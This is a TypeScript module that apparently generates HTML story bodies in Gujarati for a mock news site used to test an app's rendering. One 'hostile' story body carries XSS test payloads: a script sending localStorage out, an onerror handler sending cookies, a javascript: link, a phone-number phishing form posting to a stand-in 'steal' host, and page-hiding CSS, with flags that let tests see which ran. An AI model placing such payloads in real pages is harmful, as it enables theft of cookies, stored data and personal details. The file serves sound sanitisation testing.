/**
 * Story bodies as HTML fragments. The app shows them in a page without a base
 * address, so every address in them is absolute on the request's origin.
 */
import { dateline, type Catalog, type Story } from './catalog';
import { galleryWeb, storyWeb, videoWeb } from './links';
import { paths, type Site } from './paths';
import { gujaratiNumber, seeded, type Random } from './random';

/**
 * The replacement runs in one pass, so the ampersands it puts in are not escaped again. The
 * pattern matches just the four characters in the table, which is why the lookup cannot miss.
 * Single quotes stay as they are, so attributes filled from this must use double quotes.
 */
const escapeHtml = (text: string) =>
  text.replace(/[<>&"]/g, (c) => ({ '<': '&lt;', '>': '&gt;', '&': '&amp;', '"': '&quot;' })[c]!);

/**
 * Gives one HTML string for each paragraph, in story order. Callers take element 0 as the opening
 * text and place the rest themselves. A story without paragraphs gives an empty list.
 */
function paragraphs(story: Story): string[] {
  return story.paragraphs.map((sentences, i) => {
    const text = sentences.join(' ');
    // The opening paragraph alone carries the dateline: a story stamped 2024-06-10 starts with its
    // topic's city and day 10 in Gujarati digits.
    return i === 0
      ? `<p><strong>${escapeHtml(dateline(story))}:</strong> ${escapeHtml(text)}</p>`
      : `<p>${escapeHtml(text)}</p>`;
  });
}

/**
 * Takes a root-relative picture address and makes it absolute itself, so callers must not pass one
 * that already went through the site function. The caption goes into both the alt text and the
 * visible line, escaped in each.
 */
function figure(at: Site, src: string, caption: string): string {
  return `<figure><img src="${at(src)}" alt="${escapeHtml(caption)}"><figcaption>${escapeHtml(caption)}</figcaption></figure>`;
}

/** Straight in a paragraph, so that the page's own rules decide its width. */
function widePicture(at: Site, story: Story): string {
  const src = at(paths.picture('wide', `wide-${story.id}`));
  return `<p><img src="${src}" width="2000" height="560" alt="પેનોરમા તસવીર"></p><p><em>પેનોરમા તસવીર</em></p>`;
}

type Row = [string, string, string];

/**
 * Each cell number is a draw from the story's generator, taken row by row from left to right.
 * Adding or moving a draw therefore changes the numbers in the cells after it, though a given
 * story still gets the same table on each request.
 */
function tableRows(story: Story, random: Random): { head: Row; rows: Row[] } {
  const n = (low: number, high: number) => gujaratiNumber(random.between(low, high));
  switch (story.topic.slug) {
    case 'weather':
      return {
        head: ['શહેર', 'મહત્તમ તાપમાન', 'વરસાદ (મિમી)'],
        rows: ['અમદાવાદ', 'સુરત', 'રાજકોટ', 'ભુજ'].map((c) => [c, `${n(30, 44)}°`, n(0, 120)]),
      };
    case 'business':
      return {
        head: ['સૂચકાંક', 'બંધ', 'ફેરફાર'],
        rows: [
          ['સેન્સેક્સ', n(72000, 76000), `+${n(100, 700)}`],
          ['નિફ્ટી', n(21800, 23000), `+${n(30, 200)}`],
          ['સોનું (૧૦ ગ્રામ)', `₹${n(70000, 74000)}`, `-${n(100, 600)}`],
        ],
      };
    case 'sports':
      return {
        head: ['ખેલાડી', 'રન', 'બોલ'],
        rows: ['ઓપનર', 'કપ્તાન', 'વિકેટકીપર', 'ઓલરાઉન્ડર'].map((p) => [p, n(5, 95), n(8, 60)]),
      };
    // Topics without a case of their own, such as health, national or the cities, get this
    // district table.
    default:
      return {
        head: ['જિલ્લો', 'લાભાર્થી', 'ખર્ચ (કરોડ ₹)'],
        rows: ['અમદાવાદ', 'વડોદરા', 'સુરત', 'રાજકોટ', 'ભાવનગર'].map((d) => [
          d,
          n(1200, 9000),
          n(10, 120),
        ]),
      };
  }
}

function table(story: Story, random: Random): string {
  const { head, rows } = tableRows(story, random);
  // Serves head and body rows alike; just the cell tag differs. Cells are escaped here, so the
  // rows must hold plain text.
  const cells = (row: Row, tag: 'th' | 'td') =>
    `<tr>${row.map((c) => `<${tag}>${escapeHtml(c)}</${tag}>`).join('')}</tr>`;
  return `<table border="1"><thead>${cells(head, 'th')}</thead><tbody>${rows.map((r) => cells(r, 'td')).join('')}</tbody></table>`;
}

function relatedLink(at: Site, other: Story): string {
  return `<p>આ પણ વાંચો: <a href="${at(storyWeb(other))}">${escapeHtml(other.title)}</a></p>`;
}

/**
 * Needs no site function, because the address is already absolute and lies on another host.
 */
function outsideLink(story: Story): string {
  return `<p>વધુ માહિતી માટે <a href="https://www.example.org/gujarat/${story.topic.slug}">સત્તાવાર વેબસાઇટ</a> જુઓ.</p>`;
}

function frame(at: Site, story: Story): string {
  const src = at(`${paths.web('embed')}?story=${story.id}`);
  return `<iframe src="${src}" width="100%" height="220" frameborder="0" allowfullscreen title="જોડાયેલી પોસ્ટ"></iframe>`;
}

/** A post embedded as its provider asks: a quote, and the provider's script that draws it. */
function postEmbed(at: Site): string {
  return (
    `<blockquote class="velto-post" data-author="વેલ્ટો સાર્વિક">ગાંધીનગરમાં આજે મંત્રીમંડળની બેઠકમાં યોજનાને મંજૂરી મળી.</blockquote>` +
    `<script async src="${at(paths.embedScript)}"></script>`
  );
}

/**
 * Story text is escaped here as in other bodies, while the script, handler, link, form and style
 * are written as live markup. A page that runs the first two gets a separate flag on window for
 * each, so a test can tell which one ran.
 */
function hostileBody(at: Site, story: Story): string {
  // The script, the error handler and the link each add their own ending to this address, which
  // tells their requests apart.
  const beacon = at(paths.beacon);
  return [
    paragraphs(story)[0],
    `<p>સોશિયલ મીડિયા પર ફરતી દવાઓની સલાહ પર ભરોસો કરતાં પહેલાં ડૉક્ટરની સલાહ લો.</p>`,
    `<script>document.title = 'stolen'; window.__hostileScriptRan = true; fetch('${beacon}script?data=' + encodeURIComponent(JSON.stringify(localStorage)));</script>`,
    `<img src="${at(paths.missingPicture('hostile'))}" onerror="window.__hostileOnerrorRan = true; fetch('${beacon}onerror?cookie=' + encodeURIComponent(document.cookie))" alt="">`,
    `<p><a href="javascript:fetch('${beacon}javascript-link')">અહીં ક્લિક કરી ઇનામ મેળવો</a></p>`,
    `<form action="https://collector.example.net/steal" method="post"><input name="phone" placeholder="તમારો ફોન નંબર"><button type="submit">મોકલો</button></form>`,
    `<style>body { display: none !important; } a { color: red !important; }</style>`,
    `<p>${escapeHtml(story.paragraphs.slice(1).flat().join(' '))}</p>`,
  ].join('\n');
}

/** The HTML body of a story. Which extras a story has depends on its place in the catalog. */
export function storyBody(at: Site, story: Story, all: Catalog): string {
  if (story.special === 'hostile') return hostileBody(at, story);
  // Seeded by story id, so a story's body comes out the same each time. The related story is
  // picked before the table draws its numbers; swapping those steps would change both.
  const random = seeded(`body-${story.id}`);
  // A fresh story is not in the stories list, so indexOf gives -1 and it counts as place 0. By the
  // remainders below it then gets a table, but no wide picture, outside link or frame.
  const index = Math.max(0, all.stories.indexOf(story));
  const others = all.stories.filter(
    (s) => s.id !== story.id && s.special !== 'hostile' && s.topic === story.topic,
  );
  // A topic with no other story to offer falls back to the first story of the catalog, so the link
  // has a target.
  const other = others.length ? random.pick(others) : all.stories[0];
  const showcase = story.special === 'showcase';
  // Place 9 shows the rule: 9 % 4 is 1 and gives a wide picture, 9 % 3 is 0 and gives a table, 9 %
  // 5 is 4 and gives no outside link, 9 % 6 is 3 and gives a frame. Inserting a story in the
  // catalog shifts the extras of those behind it.
  const has = (every: number, offset: number) => showcase || index % every === offset;

  const parts = paragraphs(story);
  const out: string[] = [parts[0]];
  if (story.special === 'latePicture') {
    // No size given: the page grows when the picture arrives.
    out.push(
      `<p><img src="${at(paths.slowPicture('scene', `body-${story.id}`))}" alt="મોડી આવતી તસવીર"></p>`,
    );
  } else if (story.special === 'brokenPicture') {
    out.push(`<p><img src="${at(paths.missingPicture(`body-${story.id}`))}" alt="ખૂટતી તસવીર"></p>`);
  } else {
    out.push(figure(at, paths.picture('scene', `body-${story.id}-1`), 'ફાઇલ તસવીર'));
  }
  // Slicing, unlike indexing, adds nothing when the story has a single paragraph. The second
  // paragraph separates the first picture from the wide picture and the table.
  out.push(...parts.slice(1, 2));
  if (has(4, 1)) out.push(widePicture(at, story));
  if (has(3, 0)) out.push(table(story, random));
  out.push(...parts.slice(2));
  if (has(5, 2)) out.push(outsideLink(story));
  if (has(6, 3)) out.push(frame(at, story));
  out.push(relatedLink(at, other));
  if (showcase) {
    const video = all.videos[0];
    const gallery = all.galleries[0];
    out.push(
      figure(at, paths.picture('tall', `body-${story.id}-2`), 'ઊભી તસવીર'),
      `<p>જુઓ વીડિયો: <a href="${at(videoWeb(video))}">${escapeHtml(video.title)}</a></p>`,
      `<p>જુઓ તસવીરો: <a href="${at(galleryWeb(gallery))}">${escapeHtml(gallery.title)}</a></p>`,
      `<p>વિષય: <a href="${at('/gujarati/topics/rajya-sarkar')}">રાજ્ય સરકાર</a></p>`,
      `<ul><li>યોજનાની અરજી ઓનલાઇન થશે.</li><li>લાભ તમામ જિલ્લાઓને મળશે.</li></ul>`,
      `<blockquote>“આ નિર્ણય ખેડૂતોના હિતમાં છે.”</blockquote>`,
      postEmbed(at),
    );
  }
  return out.join('\n');
}
